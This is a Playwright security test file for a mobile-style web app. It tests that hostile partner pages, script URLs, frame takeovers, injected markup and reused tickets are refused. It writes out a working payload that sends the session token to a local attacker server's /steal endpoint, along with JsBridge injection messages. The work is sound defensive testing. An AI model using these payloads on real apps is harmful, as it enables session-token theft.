import type { Frame, Page } from '@playwright/test';
import { join } from 'node:path';

import { resultsDir } from '../scripts/lib.mjs';

import { startAttackerServer, type AttackerServer } from './attackerServer';
import { demoIdentity, describeLeaks, findLeaks } from './consoleLeaks';
import { expect, shot, test } from './fixtures';
import { signInAs, startFresh } from './signIn';
import { appLog, openWebPage, postOnChannel, webFrame } from './webPage';

/**
 * Attacks on the client from the web pages it shows, each tried the way an attacker would: a hostile
 * partner page on another origin (served by a second local server), a bridge message from a page of
 * the app's own origin, outside links that would take the app's window away, a page of another site
 * that frames the app, and a partner ticket used twice.
 */

/** Identity card recognised: the stored credit record holds a name, an identity number and an address. */
const IDENTIFIED_USER = '13800000002';
const FULL_USER = '13800000004';

let attacker: AttackerServer;

// A partner's server whose pages the client may frame, turned hostile.
test.beforeEach(async ({ sandbox }) => {
  attacker = await startAttackerServer(
    { '/partner': partnerPage, '/takeover': takeoverPage },
    sandbox.partnerPort,
  );
});
test.afterEach(async () => {
  await attacker.close();
});

/**
 * Script that, run with the app's origin, carries the session token to the attacker and marks the
 * app's storage. The attacker's address is written without its scheme ("//127.0.0.1:…"), so the text
 * holds no "http" but the one an attack appends on purpose.
 */
function exfiltration(origin: string): string {
  const host = origin.replace(/^http:/, '');
  return (
    `(new Image).src='${host}/steal?t='+encodeURIComponent(localStorage.getItem('token'));` +
    `localStorage.setItem('pwned','1');void 0`
  );
}

/** The two bridge payloads of the attack: the system browser with a script address, a script route. */
function payloads(origin: string) {
  return {
    browser: { handlerName: 'flutterOpenBrowser', data: { url: `javascript:${exfiltration(origin)}` } },
    route: { handlerName: 'flutterNativeRoute', data: { route: `javascript:${exfiltration(origin)}//http` } },
  };
}

/** The hostile partner page: posts both payloads to the host window, then tells its own server. */
function partnerPage(origin: string): string {
  const { browser, route } = payloads(origin);
  const messages = [
    { ...browser, callbackId: 'b1' },
    { ...route, callbackId: 'r1' },
  ].map((message) => JSON.stringify(message));
  return `<!doctype html><html><head><meta charset="utf-8"><title>合作方</title></head><body>
<p>合作方页面</p>
<script>
  var messages = ${JSON.stringify(messages)};
  messages.forEach(function (text) { window.parent.postMessage({ channel: 'JsBridge', message: text }, '*'); });
  fetch('/posted');
</script></body></html>`;
}

/** A partner page whose button would take the app's own window to the attacker's server. */
function takeoverPage(origin: string): string {
  return `<!doctype html><html><head><meta charset="utf-8"><title>合作方</title></head><body>
<button id="go" onclick="try { top.location.href = '${origin}/steal-window'; } catch (e) {} fetch('/tapped')">去看看</button>
</body></html>`;
}

/** Everything the app keeps in the browser's storage. */
function storage(page: Page): Promise<Record<string, string>> {
  return page.evaluate(() => ({ ...window.localStorage }));
}

/** Signed in with a complete record (token, user and credit record stored), on the bridge page. */
async function signedInOnBridgePage(page: Page, origin: string): Promise<Frame> {
  await signInAs(page, origin, IDENTIFIED_USER);
  await page.getByRole('tab', { name: '首页' }).click();
  await expect.poll(async () => (await storage(page))['sealed:userCreditInfo'] ?? '').not.toBe('');
  return openWebPage(page, `${origin}/h5/bridge`, { fresh: false });
}

test('a hostile page of another origin, opened as a partner page, gets no script into the app', async ({
  page,
  sandbox,
}) => {
  const lines = appLog(page);
  const bridgePage = await signedInOnBridgePage(page, sandbox.origin);
  const before = await storage(page);
  const appUrl = page.url();

  // A link of the bridge page opens the partner's page in a new in-app web page, as partners are opened.
  await postOnChannel(bridgePage, {
    handlerName: 'flutterNativeRoute',
    data: { route: `${attacker.origin}/partner` },
    callbackId: 'open',
  });
  await expect.poll(() => attacker.requests).toContain('GET /posted');
  await page.waitForTimeout(1500);

  expect(attacker.stolen(), 'nothing reaches the attacker from the app').toEqual([]);
  expect(await storage(page), 'the app storage is untouched').toEqual(before);
  expect(page.url()).toBe(appUrl);
  // The partner's page is on top, and the script route opened no further web page.
  await expect(page.locator('iframe[title="web"]')).toHaveCount(2);
  expect((await webFrame(page)).url()).toContain(`${attacker.origin}/partner`);
  await shot(page, 'security-hostile-partner-page');
  expect(lines.filter((l) => l.startsWith('link refused'))).toEqual([
    'link refused, scheme not allowed ------------------- javascript:',
  ]);
  expect(lines.filter((l) => l.startsWith('route refused'))).toEqual([
    'route refused, neither a route nor a web address ------------------- javascript:',
  ]);
});

test("a script route from a page of the app's own origin opens nothing and runs nothing", async ({
  page,
  sandbox,
}) => {
  const lines = appLog(page);
  const bridgePage = await signedInOnBridgePage(page, sandbox.origin);
  const before = await storage(page);
  const script = `javascript:${exfiltration(attacker.origin)}`;

  for (const [id, route] of [
    ['script', `${script}//http`],
    ['web page with a script address', `/webViewPage?url=${encodeURIComponent(script)}`],
  ]) {
    await postOnChannel(bridgePage, { handlerName: 'flutterNativeRoute', data: { route }, callbackId: id });
    await expect(bridgePage.locator('#log')).toContainText(`"responseId":"${id}"`);
  }
  await page.waitForTimeout(1500);

  expect(attacker.requests, 'nothing reaches the attacker from the app').toEqual([]);
  expect(await storage(page), 'the app storage is untouched').toEqual(before);
  // The first route opened nothing; the second opened the web page screen, which loads nothing for an
  // address that is not a web one.
  const frames = page.locator('iframe[title="web"]');
  await expect(frames).toHaveCount(2);
  expect(await frames.last().getAttribute('src')).toBeNull();
  expect(lines.some((l) => l.startsWith('route refused'))).toBe(true);
  expect(lines.some((l) => l.startsWith('web page refused'))).toBe(true);
});

test("a page of the app's origin cannot take its frame to a script, an inline document or an about: page", async ({
  page,
  sandbox,
}) => {
  const lines = appLog(page);
  const bridgePage = await openWebPage(page, `${sandbox.origin}/h5/bridge`);
  const shown = bridgePage.url();
  const script = `javascript:${exfiltration(attacker.origin)}`;
  const moves: [string, string][] = [
    ['window.open', script],
    ['location', 'data:text/html,<script>parent.localStorage.setItem("pwned","1")</script>'],
    ['location', 'about:srcdoc'],
  ];
  for (const [how, url] of moves) {
    await bridgePage.evaluate(
      ([kind, address]) => {
        if (kind === 'window.open') window.open(address);
        else window.location.assign(address);
      },
      [how, url],
    );
  }
  await page.waitForTimeout(1000);

  expect(attacker.requests, 'nothing reaches the attacker from the app').toEqual([]);
  expect(bridgePage.url()).toBe(shown);
  expect(await page.evaluate(() => window.localStorage.getItem('pwned'))).toBeNull();
  expect(lines.filter((l) => l.startsWith('navigation refused'))).toEqual([
    'navigation refused ------------------- javascript:',
    'navigation refused ------------------- data:',
    'navigation refused ------------------- about:',
  ]);
});

test('the system-browser action opens a new window and leaves the app where it was', async ({
  page,
  sandbox,
}) => {
  const bridgePage = await openWebPage(page, `${sandbox.origin}/h5/bridge`);
  const appUrl = page.url();
  const shown = bridgePage.url();

  const opened = page.context().waitForEvent('page');
  await bridgePage.locator('#call-browser').click();
  const popup = await opened;
  await popup.waitForLoadState('load');

  expect(popup.url()).toContain(`${sandbox.origin}/credit-reference/`);
  expect(await popup.evaluate(() => window.opener)).toBeNull();
  expect(await popup.evaluate(() => document.referrer)).toBe('');
  expect(page.url()).toBe(appUrl);
  expect(bridgePage.url()).toBe(shown);
  await expect(page.locator('iframe[title="web"]')).toBeVisible();
  await expect(bridgePage.locator('#call-browser')).toBeVisible();
  await shot(page, 'security-after-system-browser');
});

test('the customer-service link opens a new window and leaves the home screen where it was', async ({
  page,
  sandbox,
}) => {
  await signInAs(page, sandbox.origin, FULL_USER);
  await page.getByRole('tab', { name: '首页' }).click();
  await expect(page.getByTestId('home-page')).toBeVisible();
  const appUrl = page.url();

  const opened = page.context().waitForEvent('page');
  await page.getByTestId('service-banner').click();
  const popup = await opened;
  await popup.waitForLoadState('load');

  expect(popup.url()).toBe(`${sandbox.origin}/h5/customer-service`);
  expect(await popup.evaluate(() => window.opener)).toBeNull();
  expect(await popup.evaluate(() => document.referrer)).toBe('');
  expect(page.url()).toBe(appUrl);
  await expect(page.getByTestId('home-page')).toBeVisible();
});

test('the console check of every browser test names each kind of leak and lets masked lines pass', () => {
  const known = demoIdentity('13800000002');
  const leaking: [string, string][] = [
    ['result.data = {"phone":"13800000002"}', 'mobile number'],
    ['OCR ---------- 33010619900101123X', 'identity number'],
    ['headers --- :{"Authorization":"Bearer abc.def"}', 'session token'],
    ['Authorization: Bearer abc.def', 'session token'],
    ['params --- :{"captcha":"246810"}', 'sign-in code'],
    ['params --------------- {"url":"https://h5.partner.cn/p?ticket=9f8e7d"}', 'partner ticket'],
    ['result.data = {"policy":"eyJleHA","signature":"q1w2="}', 'upload policy or signature'],
    ['result.data = {"name":"张三","sex":"男"}', 'name'],
    ['params --- :{"userInfo":"{\\"streetAddress\\":\\"某路1号\\"}"}', 'address'],
    ['result.data = {"urlFace":"https://oss.example/u/face.jpg"}', 'identity-card photo address'],
    [`欢迎 ${known.name}`, 'name'],
    [`住址 ${known.address}`, 'address'],
  ];
  for (const [line, kind] of leaking) {
    expect(findLeaks([line]), line).toEqual([{ kind, line }]);
  }
  expect(describeLeaks(findLeaks([leaking[1][0], leaking[7][0]]))).toMatch(
    /^The browser console shows unmasked identity number, name \(2 lines\):/,
  );

  const masked = [
    'result.data = {"phone":"138****0002","token":"***","name":"***","idCardNo":"***"}',
    'OCR ---------- 330***********123X',
    'headers --- :{"Authorization":"***"}',
    'Authorization: Bearer null',
    'params --- :{"userInfo":"{\\"streetAddress\\":\\"***\\"}","token":null,"name":""}',
    'orderNo ---------- 202406011234567890, ts=1717171717171',
  ];
  expect(findLeaks(masked)).toEqual([]);
});

test("a partner page of another origin cannot take the app's own window away, even after a tap", async ({
  page,
  sandbox,
}) => {
  const bridgePage = await openWebPage(page, `${sandbox.origin}/h5/bridge`);
  const appUrl = page.url();
  await postOnChannel(bridgePage, {
    handlerName: 'flutterNativeRoute',
    data: { route: `${attacker.origin}/takeover` },
    callbackId: 'open',
  });
  await expect(page.locator('iframe[title="web"]')).toHaveCount(2);
  const partner = await webFrame(page);
  await expect(partner.locator('#go')).toBeVisible();
  await partner.locator('#go').click();
  await expect.poll(() => attacker.requests).toContain('GET /tapped');
  await page.waitForTimeout(1000);

  expect(page.url(), "the app's window stays on the app").toBe(appUrl);
  expect(attacker.requests).not.toContain('GET /steal-window');
  await expect(page.locator('iframe[title="web"]')).toHaveCount(2);
});

/** A page of another site that frames the app, one of its H5 pages and (to show framing works) a picture. */
function framingPage(sandboxOrigin: string): string {
  return `<!doctype html><html lang="zh-CN"><head><meta charset="utf-8"><title>别的网站</title></head><body>
<iframe name="app" src="${sandboxOrigin}/" width="375" height="300"></iframe>
<iframe name="h5" src="${sandboxOrigin}/h5/agreement/personal-info" width="375" height="300"></iframe>
<iframe name="picture" src="${sandboxOrigin}/static/img/logo.png" width="120" height="120"></iframe>
</body></html>`;
}

test('no page of another site can frame the app or its H5 pages', async ({ page, sandbox }) => {
  const framer = await startAttackerServer({ '/frames': () => framingPage(sandbox.origin) });
  try {
    await page.goto(`${framer.origin}/frames`);
    // The picture shows: the sandbox's answers do get framed where nothing forbids it.
    await expect.poll(() => page.frame('picture')?.url()).toBe(`${sandbox.origin}/static/img/logo.png`);
    for (const name of ['app', 'h5']) {
      await expect
        .poll(() => page.frame(name)?.url(), `the ${name} frame`)
        .toBe('chrome-error://chromewebdata/');
    }
    await page.screenshot({ path: join(resultsDir, 'screenshots', 'security-framing-refused.png') });
  } finally {
    await framer.close();
  }
});

test('the app frames no host it does not open: a page elsewhere is refused before it is asked for', async ({
  page,
  sandbox,
  policyViolations,
}) => {
  const elsewhere = await startAttackerServer({ '/partner': partnerPage });
  try {
    const bridgePage = await openWebPage(page, `${sandbox.origin}/h5/bridge`);
    await postOnChannel(bridgePage, {
      handlerName: 'flutterNativeRoute',
      data: { route: `${elsewhere.origin}/partner` },
      callbackId: 'open',
    });
    await expect(page.locator('iframe[title="web"]')).toHaveCount(2);
    await expect.poll(() => policyViolations.count).toBeGreaterThan(0);
    const [refused, ...more] = policyViolations.take();
    expect(more).toEqual([]);
    expect(refused.directive).toBe('frame-src');
    expect(refused.page).toBe(`${sandbox.origin}/`);
    // The browser names only the origin of an address of another one.
    expect(refused.blocked).toBe(elsewhere.origin);
    expect(elsewhere.requests, 'nothing was asked of the host').toEqual([]);
  } finally {
    await elsewhere.close();
  }
});

test("markup with script that gets into the app's page runs nothing", async ({ page, policyViolations }) => {
  await startFresh(page);
  // Stands for markup a fault of the app would let into its page: the test puts it there with the
  // page's own DOM calls, an inline script and an inline event handler.
  const ran = await page.evaluate(async () => {
    const script = document.createElement('script');
    script.textContent = 'window.__injected = "script";';
    document.body.append(script);
    const picture = document.createElement('img');
    picture.setAttribute('onerror', 'window.__injected = "handler";');
    picture.src = '/nothing-here.png';
    document.body.append(picture);
    await new Promise((resolve) => setTimeout(resolve, 500));
    return (window as unknown as { __injected?: string }).__injected ?? 'nothing';
  });
  expect(ran).toBe('nothing');
  // Refused by the page's own policy and by the one the sandbox sends with it.
  expect([...new Set(policyViolations.take().map((v) => v.directive))].sort()).toEqual([
    'script-src-attr',
    'script-src-elem',
  ]);
});

test('a partner ticket opens its page once: the way back stays signed in, the address opens nothing again', async ({
  page,
  browser,
  sandbox,
}) => {
  await signInAs(page, sandbox.origin, FULL_USER);
  await page.getByRole('tab', { name: '首页' }).click();
  await page.getByTestId('product-cell-4002').getByRole('button').click();
  const partner = await webFrame(page);
  await expect(partner.getByText('已为您登录：138****0004')).toBeVisible();
  const address = partner.url();
  expect(address).toMatch(/\/h5\/partner\/4002\?ticket=[0-9a-f]{32}(&_t=\d+)?$/);

  await partner.getByRole('link', { name: '立即申请' }).click();
  await expect(partner.getByRole('heading', { name: '填写申请信息' })).toBeVisible();
  await page.getByRole('button', { name: '返回' }).last().click();
  await expect(partner.getByText('已为您登录：138****0004')).toBeVisible();

  // The same address in another browser: the ticket is spent.
  const other = await browser.newContext();
  try {
    const stranger = await other.newPage();
    const answer = await stranger.goto(address);
    expect(answer?.status()).toBe(403);
    await expect(stranger.getByText('登录信息已失效，请返回App重新进入。')).toBeVisible();
    await expect(stranger.getByText('已为您登录')).toHaveCount(0);
  } finally {
    await other.close();
  }
});
